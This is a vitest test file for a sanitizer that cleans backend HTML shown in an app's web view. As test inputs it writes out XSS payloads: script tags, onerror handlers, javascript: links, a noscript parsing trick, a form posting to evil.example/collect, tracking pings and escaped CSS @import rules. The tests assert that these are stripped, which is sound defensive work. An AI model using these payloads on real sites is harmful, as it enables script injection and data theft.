// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';

import { informationPageIcon, safeHtmlDocument, viewerContent } from '@/ui/page/settingTab/webView/informationPage';

// The comparison is exact, with no trimming or case folding, so callers must pass the title before
// translating it.
describe('the icon above the page', () => {
  it.each<[string, string, string | undefined]>([
    ['the terms', 'Terms & Conditions', 'assets/images/settingTerms.png'],
    ['the prohibited items', 'Prohibited Items', 'assets/images/settingProhibited.png'],
    ['another title', 'About Us', undefined],
    ['an empty title', '', undefined],
    ['a translated title is not compared', 'المواد المحظورة', undefined],
    ['another letter case', 'prohibited items', undefined],
  ])('%s', (_name, title, icon) => {
    expect(informationPageIcon(title)).toBe(icon);
  });
});

describe('what the viewer shows', () => {
  // The rows cover the four combinations of empty and filled. An empty string counts as absent,
  // and the HTML is left out of the result when an address is given.
  it.each<[string, string, string, ReturnType<typeof viewerContent>]>([
    ['an address alone', 'https://x.example/a', '', { kind: 'url', url: 'https://x.example/a' }],
    ['the address wins over the HTML', 'https://x.example/a', '<p>x</p>', { kind: 'url', url: 'https://x.example/a' }],
    ['an HTML text alone', '', '<p>x</p>', { kind: 'html', html: '<p>x</p>' }],
    ['neither', '', '', { kind: 'none' }],
  ])('%s', (_name, url, html, expected) => {
    expect(viewerContent(url, html)).toEqual(expected);
  });
});

/** The document's body as a DOM, to read what survived. */
function parsed(html: string): Document {
  // A document made by `DOMParser` runs no scripts, so it can be inspected freely. The parser also
  // adds a missing html, head or body, which is why some tests look at the returned text instead.
  return new DOMParser().parseFromString(safeHtmlDocument(html), 'text/html');
}

describe('the backend HTML', () => {
  it('keeps the text, its markup and its style', () => {
    const doc = parsed('<style>h2{color:red}</style><h2>Prohibited Items</h2><ul><li>Batteries</li></ul><a href="https://zenthova.com/help">help</a>');
    expect(doc.querySelector('h2')?.textContent).toBe('Prohibited Items');
    expect(doc.querySelectorAll('li')).toHaveLength(1);
    expect(doc.querySelector('a')?.getAttribute('href')).toBe('https://zenthova.com/help');
    // Looks through all style elements, because the page's own style is not the first one: the
    // default style is put before it.
    expect([...doc.querySelectorAll('style')].some((st) => st.textContent === 'h2{color:red}')).toBe(true);
  });

  it('is a UTF-8 document sized to the phone', () => {
    const text = safeHtmlDocument('<p>مرحبا</p>');
    // Checked on the text, since the parser would supply a missing html element by itself and hide
    // its absence.
    expect(text.startsWith('<!doctype html><html>')).toBe(true);
    const doc = parsed('<p>مرحبا</p>');
    expect(doc.querySelector('meta[charset]')?.getAttribute('charset')).toBe('utf-8');
    expect(doc.querySelector('meta[name="viewport"]')?.getAttribute('content')).toBe('width=device-width, initial-scale=1');
    // The Arabic text must come back unchanged, and the added meta and style elements must stay in
    // the head, out of the body's text.
    expect(doc.body.textContent).toBe('مرحبا');
  });

  it('keeps a whole document as one document', () => {
    const doc = parsed('<!doctype html><html><head><title>Terms</title></head><body><p>One</p></body></html>');
    expect(doc.querySelectorAll('html')).toHaveLength(1);
    expect(doc.querySelectorAll('head')).toHaveLength(1);
    // The title "Terms" belongs to the head, so only "One" may be left in the body.
    expect(doc.body.textContent).toBe('One');
  });

  // The noscript row depends on how the text is parsed. With scripting on, the content is raw text
  // that ends at the first `</noscript>`, so the image becomes a real element; with scripting off,
  // the same characters are just a title attribute. The output must be harmless under both
  // readings.
  it.each<[string, string]>([
    ['a script element', '<p>a</p><script>parent.stolen = 1</script>'],
    ['an event handler', '<img src="x" onerror="parent.stolen = 1"><p onclick="parent.stolen = 1">a</p>'],
    ['a javascript: link', '<a href="javascript:parent.stolen=1">a</a>'],
    ['a frame of another page', '<iframe src="https://evil.example/"></iframe>'],
    ['an svg with script', '<svg><script>parent.stolen = 1</script></svg>'],
    ['a script hidden in a noscript', '<noscript><p title="</noscript><img src=x onerror=parent.stolen=1>"></noscript>'],
  ])('drops %s', (_name, html) => {
    const text = safeHtmlDocument(html);
    // Tests the returned text, not a DOM, because this text is what the viewer receives. The `i`
    // flag covers any letter case.
    expect(text).not.toMatch(/<script|onerror|onclick|javascript:|<iframe/i);
  });

  it.each<[string, string, string]>([
    ['a form and its controls', '<form action="https://evil.example/collect" method="post"><input name="q"><select><option>a</option></select><textarea></textarea><button>Send</button></form>', 'form, input, select, option, textarea, button'],
    ['a control outside a form', '<input form="f" formaction="https://evil.example/"><button formaction="https://evil.example/">x</button>', 'input, button, [formaction]'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', 'meta[http-equiv="refresh"]'],
    ['a remote style sheet', '<link rel="stylesheet" href="https://evil.example/s.css">', 'link'],
    ['a base address', '<base href="https://evil.example/">', 'base'],
    ['a ping on a link', '<a href="https://zenthova.com/" ping="https://evil.example/track">a</a>', '[ping]'],
    ['a set of image sources', '<img src="https://zenthova.com/a.png" srcset="https://evil.example/a.png 2x">', '[srcset]'],
  ])('drops %s', (_name, html, selector) => {
    expect(parsed(html).querySelectorAll(selector)).toHaveLength(0);
  });

  it.each<[string, string]>([
    ['a plain import', '<style>@import url("https://evil.example/a.css"); p{color:red}</style>'],
    ['an import in capitals', '<style>@IMPORT "https://evil.example/a.css"; p{color:red}</style>'],
    ['an import written with a CSS escape', '<style>@\\69mport "https://evil.example/a.css"; p{color:red}</style>'],
    ['an import in a style attribute', '<p style="@import url(https://evil.example/a.css); color:red">x</p>'],
    // The page is shown without a base address of its own, so whatever it names relatively, the app's host serves.
    ['a relative picture in a style sheet', '<style>p{background:url(logo.png) no-repeat;color:red}</style>'],
    ['a quoted path of the app', '<style>p{color:red;background-image:url("/assets/images/bag.png")}</style>'],
    ['a single-quoted path in capitals', "<style>p{color:red;background:URL( '../settings' )}</style>"],
    ['a protocol-relative picture', '<style>p{color:red;background:url(//evil.example/a.png)}</style>'],
    ['an absolute address of the app itself', `<style>p{color:red;background:url(${location.origin}/assets/images/bag.png)}</style>`],
    ['a picture written with a CSS escape', '<style>p{color:red;background:\\75 rl(logo.png)}</style>'],
    ['a set of pictures given as texts', '<style>p{color:red;background-image:image-set("logo.png" 1x, "logo2.png" 2x)}</style>'],
    ['a font of the app', '<style>@font-face{font-family:x;src:url(fonts/x.woff2)}p{color:red}</style>'],
    ['a picture in a style attribute', '<p style="background-image:url(logo.png);color:red">x</p>'],
    ['a drawing filled from a file of the app', '<svg><rect fill="url(logo.svg#g)" style="color:red"/></svg>'],
    // The end of the sheet closes the rule as a semicolon would.
    ['a last import without its semicolon', '<p style="color:red">x</p><style>@import url("https://evil.example/a.css")</style>'],
  ])('drops %s (another sheet, or a file of the app\'s host), and keeps the rest of the style', (_name, html) => {
    const text = safeHtmlDocument(html);
    expect(text).not.toMatch(/logo2?\.(png|svg)|assets\/images|settings'|evil\.example|x\.woff2/);
    expect(text).toContain('color:red');
  });

  it.each<[string, string, string]>([
    ['a web picture', '<style>p{background:url(https://zenthova.com/a.png)}</style>', 'url(https://zenthova.com/a.png)'],
    ['a picture written into the page', '<style>p{background:url("data:image/png;base64,iVBORw0KGgo=")}</style>', 'url("data:image/png;base64,iVBORw0KGgo=")'],
    ['a drawing of the page itself', '<svg><rect fill="url(#g)"/></svg>', 'url(#g)'],
  ])('keeps %s in the style', (_name, html, kept) => {
    expect(safeHtmlDocument(html)).toContain(kept);
  });

  it.each<[string, string, string]>([
    ['a relative link', '<a href="/index.html">a</a>', 'a'],
    ['a link to a path of the app', '<a href="settings">a</a>', 'a'],
    ['a protocol-relative link', '<a href="//evil.example/">a</a>', 'a'],
    ['a relative image', '<img src="logo.png">', 'img'],
    ['a file address', '<a href="file:///etc/passwd">a</a>', 'a'],
    ['a data page', '<a href="data:text/html,<script>1</script>">a</a>', 'a'],
    ['an app link', '<a href="intent://scan#Intent;end">a</a>', 'a'],
    ['an image of the app at its absolute address', `<img src="${location.origin}/assets/images/bag.png">`, 'img'],
    ['a link to the app at its absolute address', `<a href="${location.origin}/index.html">a</a>`, 'a'],
  ])('removes %s, which would resolve against the app or run elsewhere', (_name, html, selector) => {
    const element = parsed(html).querySelector(selector);
    expect(element?.getAttribute('href') ?? element?.getAttribute('src') ?? null).toBeNull();
  });

  it.each<[string, string, string, string]>([
    ['a web link', '<a href="https://zenthova.com/help">a</a>', 'a', 'https://zenthova.com/help'],
    ['a mail link', '<a href="mailto:help@zenthova.com">a</a>', 'a', 'mailto:help@zenthova.com'],
    ['a telephone link', '<a href="tel:+9647500000000">a</a>', 'a', 'tel:+9647500000000'],
    ['a jump inside the page', '<a href="#part2">a</a>', 'a', '#part2'],
    ['a web image', '<img src="https://zenthova.com/a.png">', 'img', 'https://zenthova.com/a.png'],
    ['an image written into the page', '<img src="data:image/png;base64,iVBORw0KGgo=">', 'img', 'data:image/png;base64,iVBORw0KGgo='],
  ])('keeps %s', (_name, html, selector, address) => {
    const element = parsed(html).querySelector(selector);
    expect(element?.getAttribute('href') ?? element?.getAttribute('src')).toBe(address);
  });

  it('forbids, for web views that do not sandbox it, scripts, forms, plug-ins and other style sheets', () => {
    const policy = parsed('<p>x</p>').querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '';
    expect(policy).toContain("default-src 'none'");
    expect(policy).toContain("form-action 'none'");
    expect(policy).toContain("base-uri 'none'");
    expect(policy).not.toMatch(/script-src/);
  });
});

describe('the look of the backend HTML', () => {
  it('puts a readable default before the page styles, which still win, and room under the page after them', () => {
    const doc = parsed('<style>body{color:red}</style><p>x</p>');
    const styles = [...doc.querySelectorAll('style')].map((s) => s.textContent ?? '');
    expect(styles[0]).toContain('font-family');
    expect(styles.indexOf('body{color:red}')).toBeGreaterThan(0);
    expect(styles[styles.length - 1]).toBe('body { margin-bottom: 120px !important; }');
  });

  it.each<[string, string, string]>([
    ['a body without a direction follows its text', '<p>x</p>', 'auto'],
    ['a body with one keeps it', '<html><body dir="rtl"><p>x</p></body></html>', 'rtl'],
  ])('%s', (_name, html, dir) => {
    // With `auto` the browser takes the direction from the first strongly directional character,
    // so Arabic text runs right to left without the backend saying so. A direction already set is
    // not overwritten.
    expect(parsed(html).body.getAttribute('dir')).toBe(dir);
  });
});
